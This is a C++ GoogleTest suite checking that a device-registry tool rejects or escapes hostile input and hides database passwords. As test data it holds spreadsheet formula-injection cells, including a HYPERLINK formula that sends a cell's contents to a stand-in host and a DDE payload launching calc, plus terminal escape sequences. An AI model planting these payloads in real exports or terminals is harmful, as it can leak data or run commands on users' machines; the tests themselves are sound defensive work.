// The registry against hostile and careless input, through the built tool: names and reasons
// that hold control characters, cells a spreadsheet would run as formulas, a terminal's escape
// sequences, URLs that name no file, concurrent inits, a read-only registry, and passwords on
// the command line and in libpq's messages.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/mount.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <array>
#include <cstdlib>
#include <filesystem>
#include <nlohmann/json.hpp>

#include "csv_table.h"
#include "registry_command.h"
#include "registry_test_engines.h"
#include "status.h"

namespace {

namespace fs = std::filesystem;

constexpr const char *PLUG_TEMPLATE = "smart_plug\nmac_tx_power = -3\nmodel_id = PLUG-EU-16A\n";
constexpr std::uint64_t BASE = 0x00124B0000000000ULL;
constexpr int INITS = 16;  // concurrent registry inits

bool contains(const std::string &text, const std::string &part) {
  return text.find(part) != std::string::npos;
}

run_result tool(const std::vector<std::string> &args, const fs::path &cwd) {
  return run_program(TOOL_PATH, args, cwd);
}

// Starts the tool with its standard output and error in `out_file`; returns its process id.
pid_t start_tool(const std::vector<std::string> &args, const fs::path &cwd,
                 const fs::path &out_file) {
  const pid_t pid = fork();
  if (pid == 0) {
    const int out = open(out_file.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
    if (out < 0 || dup2(out, 1) < 0 || dup2(out, 2) < 0 || chdir(cwd.c_str()) != 0) {
      _exit(127);
    }
    std::vector<char *> argv{const_cast<char *>(TOOL_PATH)};
    for (const std::string &arg : args) {
      argv.push_back(const_cast<char *>(arg.c_str()));
    }
    argv.push_back(nullptr);
    execv(TOOL_PATH, argv.data());
    _exit(127);
  }
  return pid;
}

int wait_for(pid_t pid) {
  int status = 0;
  EXPECT_EQ(waitpid(pid, &status, 0), pid);
  return WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
}

// The cells of a CSV text, read as any reader would (RFC 4180).
std::vector<std::vector<std::string>> csv_cells(const temp_dir &dir, const std::string &text) {
  write_file(dir / "read.csv", text);
  const int fd = open((dir / "read.csv").c_str(), O_RDONLY | O_CLOEXEC);
  std::vector<std::vector<std::string>> rows;
  csv_handlers handlers;
  handlers.header = [&](const std::vector<std::string> &header) { rows.push_back(header); };
  handlers.row = [&](std::size_t, const std::vector<std::string> &fields) {
    rows.push_back(fields);
    return true;
  };
  const result<csv_reading> reading = read_devices_csv(
      fd, "read.csv", ',', handlers, [](const std::string &message) { ADD_FAILURE() << message; });
  close(fd);
  EXPECT_TRUE(reading && reading->valid);
  return rows;
}

using registry_hostile_test = registry_engine_test;

// A station, range name, void reason or operator with a control character is refused before
// anything is recorded: exit 1, the message names the text and the character.
TEST_P(registry_hostile_test, names_and_reasons_with_control_characters_record_nothing) {
  write_file(dir / "template.txt", PLUG_TEMPLATE);
  ASSERT_EQ(tool({"registry", "init", "--registry", url}, dir.path).status, TOOL_OK);
  ASSERT_EQ(tool({"registry", "add-range", "--registry", url, "--first", "00124B0000000000",
                  "--count", "16", "--name", "line"},
                 dir.path)
                .status,
            TOOL_OK);
  const run_result issued = tool({"issue", "--registry", url, "--template", "template.txt", "--out",
                                  "first.bin", "--station", "north"},
                                 dir.path);
  ASSERT_EQ(issued.status, TOOL_OK) << issued.err;
  const std::string before = tool({"registry", "export", "--registry", url}, dir.path).out;

  struct refusal_case {
    std::vector<std::string> args;
    std::string message;
  };
  const refusal_case cases[] = {
      {{"issue", "--template", "template.txt", "--out", "second.bin", "--station", "north\r\nhall"},
       "station name \"north\\x0D\\x0Ahall\" holds a control character (\\x0D at byte 6)"},
      {{"issue", "--template", "template.txt", "--out", "second.bin", "--station",
        "\x1B]0;pwned\x07"},
       "station name \"\\x1B]0;pwned\\x07\" holds a control character (\\x1B at byte 1)"},
      {{"batch", "--template", "template.txt", "--count", "2", "--out-dir", "out", "--station",
        "a\tb"},
       "station name \"a\\x09b\" holds a control character (\\x09 at byte 2)"},
      {{"registry", "void", "00124B0000000000", "--reason", "dropped\x1B[2J"},
       "void reason \"dropped\\x1B[2J\" holds a control character (\\x1B at byte 8)"},
      {{"registry", "void", "00124B0000000000", "--reason", "dropped", "--operator", "ann\x1B[2J"},
       "operator name \"ann\\x1B[2J\" holds a control character (\\x1B at byte 4)"},
      {{"registry", "add-range", "--first", "00124B0000000100", "--count", "1", "--name", "r\n1"},
       "range name \"r\\x0A1\" holds a control character (\\x0A at byte 2)"},
  };
  for (const refusal_case &c : cases) {
    std::vector<std::string> args = c.args;
    args.insert(args.begin() + (args[0] == "registry" ? 2 : 1), {"--registry", url});
    SCOPED_TRACE(c.message);
    const run_result result = tool(args, dir.path);
    EXPECT_EQ(result.status, TOOL_INVALID) << result.err;
    EXPECT_TRUE(contains(result.err, c.message)) << result.err;
    EXPECT_EQ(result.out, "");
  }
  EXPECT_EQ(tool({"registry", "export", "--registry", url}, dir.path).out, before);
  EXPECT_EQ(registry::open(url).ranges().size(), 1U);
  EXPECT_FALSE(fs::exists(dir / "second.bin"));
  EXPECT_FALSE(fs::exists(dir / "out"));
}

// Cells that a spreadsheet would run come out of export with a quote before them; a record made
// before names were checked shows its control characters escaped on a terminal, and JSON gives
// every control character as a \u escape.
TEST_P(registry_hostile_test, export_guards_formulas_and_escapes_control_characters) {
  const std::string link = "=HYPERLINK(\"http://x/?\"&A2,\"x\")";
  const std::string command = "+1+cmd|\" /C calc\"!A0";
  std::vector<device_record> first{test_device(BASE, 1), test_device(BASE + 1, 2)};
  std::vector<device_record> second{test_device(BASE + 2, 3)};
  {
    registry target = open_initialised();
    record_batch(target, {"ab12", link}, first);
    record_batch(target, {"ab12", "-north"}, second);
    target.void_device(first[1].extended_address, command);
    // As an older program could have recorded it.
    target.db().execute("UPDATE devices SET station = $1 WHERE extended_address = $2",
                        {std::string("\t@x\x1B]0;pwned\x07"), second[0].extended_address});
  }
  const run_result csv = tool({"registry", "export", "--registry", url}, dir.path);
  ASSERT_EQ(csv.status, TOOL_OK) << csv.err;
  const std::vector<std::vector<std::string>> rows = csv_cells(dir, csv.out);
  ASSERT_EQ(rows.size(), 4U);
  const std::size_t station = 6;
  const std::size_t reason = 10;
  EXPECT_EQ(rows[1][station], "'" + link);
  EXPECT_EQ(rows[2][reason], "'" + command);
  EXPECT_EQ(rows[3][station], "'\t@x\x1B]0;pwned\x07");  // a file or pipe gets the bytes
  for (const std::vector<std::string> &row : rows) {
    for (const std::string &cell : row) {
      EXPECT_TRUE(cell.empty() || std::string_view("=+-@\t\r").find(cell[0]) == std::string::npos)
          << cell;
    }
  }

  const run_result shown =
      run_on_terminal(TOOL_PATH, {"registry", "export", "--registry", url}, dir.path);
  EXPECT_EQ(shown.status, TOOL_OK) << shown.out;
  EXPECT_TRUE(contains(shown.out, ",'\\x09@x\\x1B]0;pwned\\x07,")) << shown.out;
  EXPECT_FALSE(contains(shown.out, "\x1B")) << shown.out;
  EXPECT_FALSE(contains(shown.out, "\x07")) << shown.out;

  open_registry_db(url, db_open_mode::EXISTING)
      ->execute("UPDATE devices SET void_reason = $1 WHERE extended_address = $2",
                {std::string("a\x7F"
                             "b\xC2\x9B"
                             "c\x1B"),
                 first[1].extended_address});
  const run_result json =
      tool({"registry", "export", "--registry", url, "--format", "json"}, dir.path);
  ASSERT_EQ(json.status, TOOL_OK) << json.err;
  EXPECT_TRUE(contains(json.out, "\"a\\u007fb\\u009bc\\u001b\"")) << json.out;
  EXPECT_FALSE(contains(json.out, "\x7F"));
  EXPECT_FALSE(contains(json.out, "\xC2\x9B"));
  const nlohmann::json parsed = nlohmann::json::parse(json.out);
  EXPECT_EQ(parsed.at(1).at("void_reason"),
            "a\x7F"
            "b\xC2\x9B"
            "c\x1B");
  EXPECT_EQ(parsed.at(0).at("station"), link);  // JSON is not for spreadsheets: as recorded
}

// 16 inits of one new registry at once: one creates it, the others find it.
TEST_P(registry_hostile_test, sixteen_concurrent_inits_all_succeed) {
  std::vector<pid_t> pids;
  pids.reserve(INITS);
  for (int i = 0; i < INITS; ++i) {
    pids.push_back(start_tool({"registry", "init", "--registry", url}, dir.path,
                              dir / ("init-" + std::to_string(i) + ".txt")));
  }
  int created = 0;
  for (int i = 0; i < INITS; ++i) {
    SCOPED_TRACE(i);
    EXPECT_EQ(wait_for(pids[static_cast<std::size_t>(i)]), TOOL_OK);
    const std::string out = read_file(dir / ("init-" + std::to_string(i) + ".txt"));
    created += contains(out, "Created registry") ? 1 : 0;
    EXPECT_TRUE(contains(out, "Created registry") ||
                contains(out, "Registry already there, nothing changed"))
        << out;
  }
  EXPECT_EQ(created, 1);
  EXPECT_TRUE(registry::open(url).ranges().empty());
}

// A command that only reads cannot write, on either engine.
TEST_P(registry_hostile_test, a_registry_opened_for_reading_refuses_writes) {
  {
    registry target = open_initialised();
    target.add_range(BASE, 4, "line");
  }
  registry reader = registry::open_read_only(url);
  EXPECT_EQ(reader.ranges().size(), 1U);
  EXPECT_THROW(reader.db().execute("UPDATE counters SET value = 99 WHERE name = 'ranges'"),
               db_error);
  EXPECT_THROW(reader.add_range(BASE + 16, 4, "other"), registry_error);
  const std::vector<db_row> rows =
      registry::open(url).db().execute("SELECT value FROM counters WHERE name = 'ranges'");
  EXPECT_EQ(rows.at(0).at(0), "1");
  EXPECT_EQ(registry::open(url).ranges().size(), 1U);
}

INSTANTIATE_TEST_SUITE_P(engines, registry_hostile_test,
                         ::testing::Values(test_engine::SQLITE, test_engine::POSTGRES),
                         engine_name);

// Only the forms the documentation gives name a registry: SQLite's URIs and in-memory databases
// would make a registry that no other command opens, or none at all.
TEST(registry_urls, sqlite_uris_and_memory_databases_are_refused) {
  temp_dir dir;
  struct url_case {
    const char *url;
    const char *message;
  };
  const url_case cases[] = {
      {"file:u.db", "registry \"file:u.db\" is a SQLite URI (file:...), not a path"},
      {"sqlite:file:u.db",
       "is a SQLite URI (file:...), not a path (for a file of that name: "
       "./file:u.db)"},
      {"file:x?mode=memory", "registry \"file:x?mode=memory\" is a SQLite URI"},
      {":memory:", "registry \":memory:\" is an in-memory database, which keeps nothing"},
      {"sqlite::memory:", "is an in-memory database, which keeps nothing"},
      {"sqlite:", "registry \"sqlite:\" names no file"},
      {"mysql://db/registry",
       "registry \"mysql://db/registry\" is a URL this program does not "
       "read (for a file of that name: ./mysql://db/registry)"},
      {"postgresql:registry",
       "registry \"postgresql:registry\" is a URL this program does not "
       "read"},
  };
  for (const url_case &c : cases) {
    SCOPED_TRACE(c.url);
    for (const char *command : {"init", "export"}) {
      const run_result result = tool({"registry", command, "--registry", c.url}, dir.path);
      EXPECT_EQ(result.status, TOOL_USAGE_ERROR) << command;
      EXPECT_TRUE(contains(result.err, c.message)) << result.err;
      EXPECT_TRUE(contains(result.err, "a registry is PATH, sqlite:PATH or postgresql://..."));
      EXPECT_EQ(result.out, "");
    }
  }
  EXPECT_TRUE(fs::is_empty(dir.path));
  // A file whose name begins so, named as a path.
  ASSERT_EQ(tool({"registry", "init", "--registry", "./file:u.db"}, dir.path).status, TOOL_OK);
  EXPECT_TRUE(fs::exists(dir / "file:u.db"));
  EXPECT_EQ(tool({"registry", "export", "--registry", "sqlite:./file:u.db"}, dir.path).status,
            TOOL_OK);
}

// A registry in a directory and file the user may not write, and the same on a read-only
// file system (a read-only bind mount, root only, as the suite runs), is still read by every
// command that only reads, and left as it was; a write is refused. As root, which may write
// anything, the commands on the directory run as nobody.
TEST(registry_read_only, a_registry_that_cannot_be_written_is_still_read) {
  temp_dir dir;
  ASSERT_EQ(chmod(dir.path.c_str(), 0755), 0);
  fs::create_directory(dir / "ro");
  const std::string path = (dir / "ro/registry.db").string();
  std::vector<device_record> devices{test_device(BASE, 1)};
  {
    ASSERT_TRUE(registry::init(path));
    registry target = registry::open(path);
    record_batch(target, {"ab12", "north"}, devices);
  }
  ASSERT_FALSE(fs::exists(path + "-wal"));  // a clean close leaves the content in the file
  ASSERT_EQ(chmod(path.c_str(), 0444), 0);
  ASSERT_EQ(chmod((dir / "ro").c_str(), 0555), 0);
  const std::string before = read_file(path);
  const std::string address = devices[0].extended_address;
  const struct {
    std::vector<std::string> args;
    std::string shown;  // a part of what the command prints
  } reads[] = {
      {{"export"}, address + ","},
      {{"find", address}, "station: north\n"},
      {{"status"}, "devices: issued 1, programmed 0"},
      {{"history", address}, " issued station north: batch 1 "},
      {{"ranges"}, ""},
  };
  const auto check_place = [&](const std::string &folder, bool as_nobody) {
    const auto run = [&](const std::vector<std::string> &args) {
      if (!as_nobody || geteuid() != 0) {
        return run_program(TOOL_PATH, args, dir.path);
      }
      std::vector<std::string> full = {"--reuid=65534", "--regid=65534", "--clear-groups",
                                       TOOL_PATH};
      full.insert(full.end(), args.begin(), args.end());
      return run_program("/usr/bin/setpriv", full, dir.path);
    };
    const std::string url = folder + "/registry.db";
    for (const auto &read : reads) {
      std::vector<std::string> args = {"registry", read.args[0], "--registry", url};
      args.insert(args.end(), read.args.begin() + 1, read.args.end());
      const run_result result = run(args);
      EXPECT_EQ(result.status, TOOL_OK) << folder << " " << read.args[0] << ": " << result.err;
      EXPECT_TRUE(contains(result.out, read.shown))
          << folder << " " << read.args[0] << ": " << result.out;
    }
    const run_result voided =
        run({"registry", "void", "--registry", url, address, "--reason", "x"});
    EXPECT_EQ(voided.status, TOOL_USAGE_ERROR) << folder << ": " << voided.err;
    EXPECT_TRUE(contains(voided.err, "registry " + url)) << voided.err;
    EXPECT_TRUE(read_file(path) == before) << folder << ": the registry changed";
    EXPECT_EQ(std::distance(fs::directory_iterator(dir / "ro"), fs::directory_iterator()), 1)
        << folder;
  };
  check_place("ro", true);
  fs::create_directory(dir / "mounted");
  ASSERT_EQ(mount((dir / "ro").c_str(), (dir / "mounted").c_str(), nullptr, MS_BIND, nullptr), 0)
      << "a bind mount needs root";
  if (mount(nullptr, (dir / "mounted").c_str(), nullptr, MS_BIND | MS_REMOUNT | MS_RDONLY,
            nullptr) == 0) {
    ASSERT_EQ(chmod((dir / "ro").c_str(), 0755), 0);  // writable but for the mount
    ASSERT_EQ(chmod(path.c_str(), 0644), 0);
    check_place("mounted", false);
  } else {
    ADD_FAILURE() << "the bind mount could not be made read-only";
  }
  umount((dir / "mounted").c_str());
  ASSERT_EQ(chmod((dir / "ro").c_str(), 0755), 0);  // for the clean-up
}

// The password of a URL given on the command line leaves the process's command line (ps,
// /proc/PID/cmdline) at once: checked while the tool waits for a server that never answers.
TEST(registry_password, the_command_line_shows_no_password_while_the_tool_runs) {
  temp_dir dir;
  const fs::path socket_path = dir / ".s.PGSQL.5432";
  const int server = socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
  ASSERT_GE(server, 0);
  sockaddr_un address{};
  address.sun_family = AF_UNIX;
  ASSERT_LT(socket_path.string().size(), sizeof(address.sun_path));
  std::copy_n(socket_path.c_str(), socket_path.string().size(), address.sun_path);
  ASSERT_EQ(bind(server, reinterpret_cast<const sockaddr *>(&address), sizeof(address)), 0);
  ASSERT_EQ(listen(server, 1), 0);
  const std::string url = "postgresql://line:s3cret@/registry?host=" + dir.path.string() +
                          "&%70assword=an0ther&connect_timeout=30";
  const pid_t pid =
      start_tool({"registry", "export", "--registry", url}, dir.path, dir / "out.txt");
  const int client = accept(server, nullptr, nullptr);  // the tool is connecting
  ASSERT_GE(client, 0);
  const std::string cmdline = read_file("/proc/" + std::to_string(pid) + "/cmdline");
  close(client);  // the server hangs up: the tool fails
  close(server);
  EXPECT_EQ(wait_for(pid), TOOL_USAGE_ERROR);
  EXPECT_TRUE(contains(cmdline, "postgresql://line:***@/registry?host=")) << cmdline;
  EXPECT_FALSE(contains(cmdline, "s3cret")) << cmdline;
  EXPECT_FALSE(contains(cmdline, "an0ther")) << cmdline;
  const std::string out = read_file(dir / "out.txt");
  EXPECT_TRUE(contains(out, "cannot reach registry postgresql://line:***@/registry")) << out;
  EXPECT_FALSE(contains(out, "s3cret") || contains(out, "an0ther")) << out;
}

// The ways to give a password that the documentation prefers to the command line: PGPASSFILE
// (or ~/.pgpass) and PC_REGISTRY. scripts/with-postgres.sh has members of pc_password_users
// log in with a password.
TEST(registry_password, pgpassfile_and_pc_registry_give_the_password) {
  const char *server = std::getenv("PC_TEST_POSTGRES_URL");
  ASSERT_NE(server, nullptr) << "run the tests through scripts/with-postgres.sh";
  const std::string base = server;
  const std::size_t host_at = base.find("host=") + 5;
  const std::string host = base.substr(host_at, base.find('&', host_at) - host_at);
  const std::string role = "pc_password_" + std::to_string(getpid());
  const std::string password = "s3c:r/t?#x";
  struct role_guard {
    std::string server;
    std::string role;
    ~role_guard() {
      auto admin = open_registry_db(server, db_open_mode::EXISTING);
      admin->execute("DROP DATABASE IF EXISTS " + role + " WITH (FORCE)");
      admin->execute("DROP ROLE IF EXISTS " + role);
    }
  };
  {
    auto admin = open_registry_db(base, db_open_mode::EXISTING);
    admin->execute(
        "DO $$ BEGIN CREATE ROLE pc_password_users NOLOGIN; "
        "EXCEPTION WHEN duplicate_object OR unique_violation THEN NULL; END $$");
    // Names and password made here, not outside input.
    admin->execute("CREATE ROLE " + role + " LOGIN PASSWORD '" + password +
                   "' IN ROLE pc_password_users");
    admin->execute("CREATE DATABASE " + role + " OWNER " + role);
  }
  const role_guard guard{base, role};
  temp_dir dir;
  const std::string url = "postgresql:///" + role + "?host=" + host + "&user=" + role;
  const std::string pgpass = (dir / "pgpass").string();
  setenv("PGPASSFILE", pgpass.c_str(), 1);

  const run_result none = tool({"registry", "init", "--registry", url}, dir.path);
  EXPECT_EQ(none.status, TOOL_USAGE_ERROR);
  EXPECT_TRUE(contains(none.err, "password")) << none.err;

  write_file(pgpass, "*:*:*:" + role + ":s3c\\:r/t?#x\n");  // ':' escaped in the file
  ASSERT_EQ(chmod(pgpass.c_str(), 0600), 0);
  const run_result init = tool({"registry", "init", "--registry", url}, dir.path);
  EXPECT_EQ(init.status, TOOL_OK) << init.err;
  EXPECT_TRUE(contains(init.out, "Created registry " + url)) << init.out;
  unsetenv("PGPASSFILE");

  setenv("PC_REGISTRY", (url + "&password=s3c%3Ar%2Ft%3F%23x").c_str(), 1);
  const run_result exported = tool({"registry", "export"}, dir.path);
  unsetenv("PC_REGISTRY");
  EXPECT_EQ(exported.status, TOOL_OK) << exported.err;

  // A URL with its password on the command line leaves the password in no event, no file and
  // no output of the commands that record and write.
  const std::string with_password = url + "&password=s3c%3Ar%2Ft%3F%23x";
  write_file(dir / "template.txt", "smart_plug\nmodel_id = PLUG-EU-16A\n");
  std::string printed;
  for (const std::vector<std::string> &args : std::vector<std::vector<std::string>>{
           {"registry", "add-range", "--first", "00124B0000400000", "--count", "10"},
           {"issue", "--template", "template.txt", "--out", "one.bin"},
           {"batch", "--template", "template.txt", "--count", "3", "--out-dir", "out"},
           {"registry", "export", "-o", "export.csv"},
           {"registry", "status"}}) {
    std::vector<std::string> full = args;
    full.insert(full.begin() + (args[0] == "registry" ? 2 : 1), {"--registry", with_password});
    const run_result run = tool(full, dir.path);
    EXPECT_EQ(run.status, TOOL_OK) << args[0] << " " << args[1] << ": " << run.err;
    printed += run.out + run.err;
  }
  std::string recorded;
  for (const db_row &row : open_registry_db(with_password, db_open_mode::EXISTING)
                               ->execute("SELECT station || operator_name || detail FROM events")) {
    recorded += row.at(0).value_or("") + "\n";
  }
  EXPECT_EQ(std::count(recorded.begin(), recorded.end(), '\n'), 4) << recorded;
  for (const auto &entry : fs::recursive_directory_iterator(dir.path)) {
    if (entry.is_regular_file() && entry.path() != pgpass) {  // not the test's own file
      recorded += read_file(entry.path());
    }
  }
  for (const std::string form : {"s3c:r", "s3c%3A", "r/t?#", "r%2Ft%3F"}) {
    EXPECT_FALSE(contains(printed, form)) << form << " in\n" << printed;
    EXPECT_FALSE(contains(recorded, form)) << form;
  }

  const run_result wrong =
      tool({"registry", "export", "--registry", url + "&password=wr0ng%2Fpass"}, dir.path);
  EXPECT_EQ(wrong.status, TOOL_USAGE_ERROR);
  EXPECT_TRUE(contains(wrong.err, "password authentication failed for user")) << wrong.err;
  EXPECT_TRUE(contains(wrong.err, "&password=***")) << wrong.err;
  EXPECT_FALSE(contains(wrong.err, "wr0ng")) << wrong.err;
}

}  // namespace
